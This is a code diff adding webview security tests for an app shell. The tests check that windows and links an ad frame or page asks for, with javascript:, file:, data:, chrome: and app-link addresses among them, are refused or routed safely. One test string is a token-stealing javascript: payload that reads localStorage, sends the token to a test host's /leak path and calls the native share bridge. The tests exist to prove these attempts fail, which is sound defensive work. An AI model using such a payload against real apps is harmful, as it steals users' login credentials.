@@ -3,16 +3,16 @@ import { createServer, type Server } from "node:http";
 import type { AddressInfo } from "node:net";
 import { tmpdir } from "node:os";
 import { join } from "node:path";
-import type { Page } from "playwright-core";
-import { afterAll, afterEach, beforeAll, beforeEach, expect, test, vi } from "vitest";
+import type { Frame, Page } from "playwright-core";
+import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, test, vi } from "vitest";
 import { ChromiumWindow } from "../runtime/chromium/window.ts";
 import {
   type FakePlatform,
   installFakePlatform,
   resetFakePlatform,
 } from "../runtime/testing/fake_platform.ts";
-import { type WaitOptions, waitFor } from "../runtime/testing/wait_for.ts";
-import { ChromiumWebViewFactory } from "../runtime/webview/chromium.ts";
+import { present, type WaitOptions, waitFor } from "../runtime/testing/wait_for.ts";
+import { type ChromiumWebView, ChromiumWebViewFactory } from "../runtime/webview/chromium.ts";
 import type { WebView, WebViewFactory } from "../runtime/webview/types.ts";
 import { type ServerHandle, startServer } from "../server/server.ts";
 import { AppConfig } from "../src/core/config.ts";
@@ -44,10 +44,13 @@ let renderer: ChromiumRenderer;
 let factory: ChromiumWebViewFactory;
 let hostKey: GlobalKey<ShellHostState>;
 let shellKey: GlobalKey<WebShellState>;
-let device: Device & { vibrations: number[] };
+let device: Device & { vibrations: number[]; opened: string[]; shared: string[] };
 let calls: ShellCalls;
-/** Hostile pages on a site host with another port, and on the payment host with another port. */
-let hostile: { servers: Server[]; siteHost: string; paymentHost: string };
+/**
+ * Hostile pages on a site host with another port, on the payment host with another port,
+ * and on a third host (a mirror's, another port: cross-site to the site's page).
+ */
+let hostile: { servers: Server[]; siteHost: string; paymentHost: string; otherHost: string; seen: string[] };
 
 beforeAll(async () => {
   server = await startServer();
@@ -84,11 +87,17 @@ beforeEach(async () => {
   shellKey = new GlobalKey<WebShellState>("shell");
   calls = noShellCalls();
   const vibrations: number[] = [];
+  const opened: string[] = [];
+  const shared: string[] = [];
   device = Object.assign(Object.create(NullDevice) as Device, {
     platformLabel: "Android",
     vibrations,
+    opened,
+    shared,
     vibrate: async (ms: number) => void vibrations.push(ms),
     notificationsGranted: async () => true,
+    openExternal: async (address: string) => void opened.push(address),
+    share: async (text: string) => shared.push(text) > 0,
   });
 });
 
@@ -279,22 +288,32 @@ function hostilePage(siteOrigin: string, mode: string): string {
   return `<!doctype html><html><head><meta charset="utf-8"><title>hostile</title><script>${script}</script></head><body>hostile</body></html>`;
 }
 
-async function startHostilePages(): Promise<{ servers: Server[]; siteHost: string; paymentHost: string }> {
+/** An advertiser's frame: its button opens `to` as a window, as an ad's script would. */
+function adFrame(to: string): string {
+  return `<!doctype html><meta charset="utf-8"><button id="open" onclick='window.open(${JSON.stringify(to)})'>ad</button>`;
+}
+
+async function startHostilePages(): Promise<typeof hostile> {
+  const seen: string[] = [];
   const listen = async (host: string) => {
     const s = createServer((req, res) => {
+      seen.push(req.url ?? "");
       const url = new URL(req.url ?? "/", "http://x");
-      const page = hostilePage(url.searchParams.get("site") ?? "", url.searchParams.get("mode") ?? "");
+      const page =
+        url.pathname === "/frame"
+          ? adFrame(url.searchParams.get("to") ?? "")
+          : hostilePage(url.searchParams.get("site") ?? "", url.searchParams.get("mode") ?? "");
       res.writeHead(200, { "content-type": "text/html; charset=utf-8" }).end(page);
     });
     await new Promise<void>((resolve) => s.listen(0, host, resolve));
     return s;
   };
-  const servers = [await listen("127.0.0.1"), await listen("127.0.0.4")];
-  const [siteHost, paymentHost] = servers.map((s) => {
+  const servers = [await listen("127.0.0.1"), await listen("127.0.0.4"), await listen("127.0.0.3")];
+  const [siteHost, paymentHost, otherHost] = servers.map((s) => {
     const address = s.address() as AddressInfo;
     return `http://${address.address}:${address.port}`;
   });
-  return { servers, siteHost, paymentHost };
+  return { servers, siteHost, paymentHost, otherHost, seen };
 }
 
 /** What the page's storage really holds, read where the page's scripts cannot answer instead. */
@@ -398,4 +417,173 @@ test("a web view that cannot be made shows the error view with its retry, and ba
   expect(
     await waitFor("the offline overlay gone", texts, (t) => !t.includes("اتصال برقرار نشد"), onFrames),
   ).not.toContain("اتصال برقرار نشد");
+});
+
+describe("nothing a page asks for runs in or replaces the site's page", () => {
+  const siteHost = () => new URL(site).hostname;
+  // What an advertiser's address would run in the site's document: read the login, send it home, use the bridge.
+  const stealing = () =>
+    `var t = localStorage.getItem("tn_token"); localStorage.setItem("stolen", t); new Image().src = "${hostile.otherHost}/leak?" + t; TNNative.share(t)`;
+  type Outcome = "main view" | "external" | "refused" | "none";
+  type Opener = "a cross-site frame" | "a frame of the site's host" | "the site's page";
+  // The address, by a name, made once the servers are up.
+  const addresses: Record<string, () => string> = {
+    "javascript: of the site's host": () => `javascript://${siteHost()}/%0a${stealing()}`,
+    "file: of the site's host": () => `file://${siteHost()}/etc/hostname`,
+    "view-source: of the site": () => `view-source:${site}/`,
+    "ws: of the site's host": () => `ws://${siteHost()}/`,
+    "chrome: of the site's host": () => `chrome://${siteHost()}/`,
+    "a data: page": () => "data:text/html,<h1>ورود به حساب</h1>",
+    "about:blank": () => "about:blank",
+    "the site's host on another port": () => `${hostile.siteHost}/`,
+    "an app link": () => "tg://resolve?domain=games",
+    "a page of the site": () => `${site}/games`,
+    "a page of a mirror": () => `${mirror}/games`,
+  };
+  const windows: [string, Opener, Outcome][] = [
+    ["javascript: of the site's host", "a cross-site frame", "refused"],
+    ["javascript: of the site's host", "a frame of the site's host", "refused"],
+    ["javascript: of the site's host", "the site's page", "refused"],
+    ["file: of the site's host", "a cross-site frame", "refused"],
+    ["view-source: of the site", "a cross-site frame", "refused"],
+    ["ws: of the site's host", "a cross-site frame", "refused"],
+    ["chrome: of the site's host", "a cross-site frame", "refused"],
+    ["a data: page", "a cross-site frame", "refused"],
+    ["a data: page", "a frame of the site's host", "refused"],
+    ["a data: page", "the site's page", "refused"],
+    ["about:blank", "a cross-site frame", "none"],
+    ["the site's host on another port", "a cross-site frame", "external"],
+    ["the site's host on another port", "a frame of the site's host", "external"],
+    ["the site's host on another port", "the site's page", "main view"],
+    ["an app link", "a cross-site frame", "external"],
+    ["a page of the site", "a cross-site frame", "main view"],
+    ["a page of the site", "a frame of the site's host", "main view"],
+    ["a page of a mirror", "a cross-site frame", "main view"],
+  ];
+
+  test.each(windows)("a window to %s, asked for by %s: %s", async (name, opener, outcome) => {
+    const report = vi.spyOn(Reporter, "error");
+    show();
+    await waitFor("the page ready", () => calls.ready === 1, onFrames);
+    await page().evaluate(() => localStorage.setItem("tn_token", "login-token-of-the-user"));
+    const to = addresses[name]();
+    const asker = opener === "the site's page" ? page().mainFrame() : await adFrameIn(opener, to);
+    await asker.evaluate((url) => void window.open(url), to);
+    const done: Record<Outcome, () => boolean> = {
+      "main view": () => calls.loaded === 1,
+      external: () => device.opened.length === 1,
+      refused: () => logged("window refused").length === 1,
+      none: () => logged("createWindow requested | (none)").length === 1,
+    };
+    await waitFor(`the window's outcome (${outcome})`, done[outcome], onFrames);
+    await shell().controller!.evaluate("1"); // a round trip: whatever else was to happen has happened
+
+    expect(logged("createWindow requested")).toHaveLength(1);
+    expect(device.opened).toEqual(outcome === "external" ? [to] : []);
+    expect(calls.loaded).toBe(outcome === "main view" ? 1 : 0);
+    expect(shell().currentUrl).toBe(outcome === "main view" ? to : `${site}/`);
+    expect(await page().evaluate(() => location.href)).toBe(outcome === "main view" ? to : `${site}/`);
+    expect([shell().offline, device.shared, hostile.seen.filter((u) => u.startsWith("/leak"))]).toEqual([
+      false,
+      [],
+      [],
+    ]);
+    if (outcome !== "main view" || to.startsWith(site)) expect(await storedValue("stolen")).toBeNull();
+    expect(report).not.toHaveBeenCalled();
+  });
+
+  test.each([
+    ["the page goes to the site's host on a bad port", "navigate", "net::ERR_UNSAFE_PORT"],
+    ["the page opens a window there", "window", "net::ERR_UNSAFE_PORT"],
+    ["a server redirect goes there", "redirect", "net::ERR_UNSAFE_PORT"],
+    ["a server redirect goes to a data: page", "redirect to data", "net::ERR_UNSAFE_REDIRECT"],
+  ])("an address the engine refuses is no failure of the site: %s", async (_name, how, code) => {
+    const report = vi.spyOn(Reporter, "error");
+    show();
+    await waitFor("the page ready", () => calls.ready === 1, onFrames);
+    const badPort = `http://${siteHost()}:6000/`;
+    const target = how === "redirect to data" ? "data:text/html,<h1>x</h1>" : badPort;
+    await server.setFault(site, "/go", { kind: "status", status: 302, headers: { location: target } });
+    const script =
+      how === "navigate"
+        ? `location.href = ${JSON.stringify(badPort)}`
+        : how === "window"
+          ? `void window.open(${JSON.stringify(badPort)})`
+          : `location.href = ${JSON.stringify(`${site}/go`)}`;
+    await page().evaluate(script);
+    await waitFor("the refusal logged", () => logged("load refused by the engine").length === 1, onFrames);
+    await shell().controller!.evaluate("1");
+    await fake.clock.advance(5000); // no automatic reload is waiting
+
+    expect(logged("load refused by the engine")).toEqual([
+      `W load refused by the engine | ${code} ${target}`,
+    ]);
+    expect(await page().evaluate(() => location.href)).toBe(`${site}/`);
+    expect(await page().evaluate(() => typeof (globalThis as { TNNative?: unknown }).TNNative)).toBe(
+      "object",
+    );
+    expect([shell().offline, logged("auto-retry"), logged("webview error")]).toEqual([false, [], []]);
+    expect(report).not.toHaveBeenCalled();
+  });
+});
+
+/** The site's page takes in an advertiser's frame that will open `to`, wired like every frame. */
+async function adFrameIn(opener: string, to: string): Promise<Frame> {
+  const host = opener === "a cross-site frame" ? hostile.otherHost : hostile.siteHost;
+  const src = `${host}/frame?to=${encodeURIComponent(to)}`;
+  await page().evaluate((url) => {
+    const frame = document.createElement("iframe");
+    frame.src = url;
+    document.body.append(frame);
+  }, src);
+  const frame = await waitFor(
+    "the ad frame",
+    () =>
+      page()
+        .frames()
+        .find((f) => f.url() === src),
+    present,
+    onFrames,
+  );
+  await frame.waitForLoadState("load");
+  await (shell().controller as ChromiumWebView).framesWired();
+  return frame;
+}
+
+/** A value of the site's storage, read where the page's scripts cannot answer instead. */
+async function storedValue(key: string): Promise<unknown> {
+  const call = await (shell().controller as WebView).callInMainFrame(
+    "(key) => localStorage.getItem(key)",
+    [key],
+    { world: "isolated", accept: () => true },
+  );
+  return call.outcome === "ran" ? call.value : call;
+}
+
+describe("app links", () => {
+  test.each([
+    ["tg://resolve?domain=games", "a direct link"],
+    ["tg://resolve?domain=games", "a server redirect"],
+    ["mailto:support@example.org", "a direct link"],
+    ["mailto:support@example.org", "a server redirect"],
+    ["intent://scan/#Intent;scheme=zxing;end", "a direct link"],
+    ["intent://scan/#Intent;scheme=zxing;end", "a server redirect"],
+    ["bankapp://pay?amount=50000", "a server redirect"],
+  ])("%s reached by %s goes to the opener, and the page stays", async (target, how) => {
+    show();
+    await waitFor("the page ready", () => calls.ready === 1, onFrames);
+    await server.setFault(site, "/go", { kind: "status", status: 302, headers: { location: target } });
+    const to = how === "a direct link" ? target : `${site}/go`;
+    await page().evaluate((url) => {
+      const link = document.createElement("a");
+      link.href = url;
+      document.body.append(link);
+      link.click();
+    }, to);
+    await waitFor("the opener called", () => device.opened.length === 1, onFrames);
+    await shell().controller!.evaluate("1");
+    expect(device.opened).toEqual([new URL(target).href]);
+    expect(await page().evaluate(() => location.href)).toBe(`${site}/`);
+    expect([calls.loaded, shell().offline, logged("webview error")]).toEqual([0, false, []]);
+  });
 });
